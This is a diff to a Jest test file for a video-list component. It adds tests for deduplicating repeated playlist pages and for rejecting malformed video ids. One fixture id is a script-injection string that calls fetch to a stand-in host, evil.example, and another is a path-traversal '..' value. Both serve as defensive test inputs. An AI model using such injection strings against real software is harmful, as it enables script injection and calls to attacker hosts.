@@ -24,10 +24,18 @@ const LONG = fakePlaylist(1, fakeVideos(101, 25));
 const EMPTY = fakePlaylist(2, []);
 const UPLOADS = fakeVideos(1, 15);
 const FEATURED = fakeVideo(900);
+// A playlist whose second page repeats two videos of the first one.
+const REPEATING = fakePlaylist(3, [...fakeVideos(301, 10), fakeVideo(301), fakeVideo(305), fakeVideo(311)]);
+// A playlist whose first entries carry ids that must never reach the player.
+const MALFORMED = fakePlaylist(4, [
+  { id: "x'});fetch('//evil.example');({a:'", title: 'Kapot 1', description: '' },
+  { id: '..', title: 'Kapot 2', description: '' },
+  fakeVideo(401),
+]);
 
 let api: FakeYouTube;
 beforeEach(async () => {
-  api = await startFakeYouTube({ playlists: [LONG, EMPTY], uploads: UPLOADS });
+  api = await startFakeYouTube({ playlists: [LONG, EMPTY, REPEATING, MALFORMED], uploads: UPLOADS });
   seekTo.mockClear();
   jest.mocked(ScreenOrientation.lockAsync).mockClear();
   jest.mocked(ScreenOrientation.unlockAsync).mockClear();
@@ -173,6 +181,28 @@ describe('VideoList', () => {
     }
     expect(rowIds()).toEqual(pages[pages.length - 1]);
     expect(tokens(endpoint)).toEqual([null, ...pages.slice(1).map((_, i) => `page-${i + 1}`)]);
+  });
+
+  it('appends a later page without the videos the list already shows', async () => {
+    open({ title: REPEATING.title, playlistId: REPEATING.id });
+    await waitFor(() => expect(rowIds()).toEqual(ids(REPEATING.videos.slice(0, 10))));
+    scrollToEnd();
+    await waitFor(() => expect(rowIds()).toHaveLength(11));
+    expect(rowIds()).toEqual([...ids(REPEATING.videos.slice(0, 10)), fakeVideo(311).id]);
+  });
+
+  it('starts with the first video that has a proper id, and shows the others as disabled rows', async () => {
+    open({ title: MALFORMED.title, playlistId: MALFORMED.id });
+    await waitFor(() => expect(player().props.videoId).toBe(fakeVideo(401).id));
+    expect(rows().map((v) => [v.title, v.videoId])).toEqual([
+      ['Kapot 1', undefined],
+      ['Kapot 2', undefined],
+      ['Video 401', fakeVideo(401).id],
+    ]);
+    const broken = screen.getByRole('button', { name: 'Kapot 2' });
+    expect(broken).toBeDisabled();
+    fireEvent.press(broken);
+    expect(player().props.videoId).toBe(fakeVideo(401).id);
   });
 
   it('asks for a failed page again at the next end of the list', async () => {
